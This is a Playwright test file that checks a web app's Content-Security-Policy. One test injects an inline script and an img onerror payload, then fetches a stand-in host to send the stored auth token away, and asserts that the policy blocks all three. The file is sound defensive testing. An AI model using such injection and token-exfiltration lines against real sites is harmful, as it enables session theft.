import { expect, seedSession, test } from './support/fixtures';

test('the exported page carries the policy; the app runs under it', async ({ page, backend }) => {
  const html = await (await page.request.get('/')).text();
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");
  expect(policy).toContain(`connect-src 'self' blob: data: ${backend.url}`);

  // Signed in and on home, nothing was refused (a refusal is a console error, which fails the
  // test through its fixture).
  await seedSession(page, backend);
  await page.goto('/home');
  await expect(page.getByText('ANNUAL LEAVE')).toBeVisible();
});

test('an injected script does not run and cannot send the token away', async ({
  browser,
  backend,
}) => {
  // A page of its own: the refusals below are console errors, expected here.
  const context = await browser.newContext({ baseURL: process.env.E2E_APP_URL });
  const page = await context.newPage();
  const refused: string[] = [];
  page.on('console', (m) => {
    if (m.type() === 'error' && /Content Security Policy/.test(m.text())) refused.push(m.text());
  });
  await seedSession(page, backend);
  await page.goto('/login');
  await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __injected?: boolean };
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true';
    document.body.appendChild(inline);
    const img = document.createElement('img');
    img.setAttribute('src', 'x');
    img.setAttribute('onerror', 'window.__injected = true');
    document.body.appendChild(img);
    let sent = true;
    try {
      await fetch(`https://collector.invalid/?t=${localStorage.getItem('authToken')}`);
    } catch {
      sent = false;
    }
    await new Promise((r) => setTimeout(r, 300));
    return { ran: w.__injected === true, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: false });
  expect(refused.some((t) => /connect-src/.test(t))).toBe(true);
  expect(refused.some((t) => /script/.test(t))).toBe(true);
  await context.close();
});
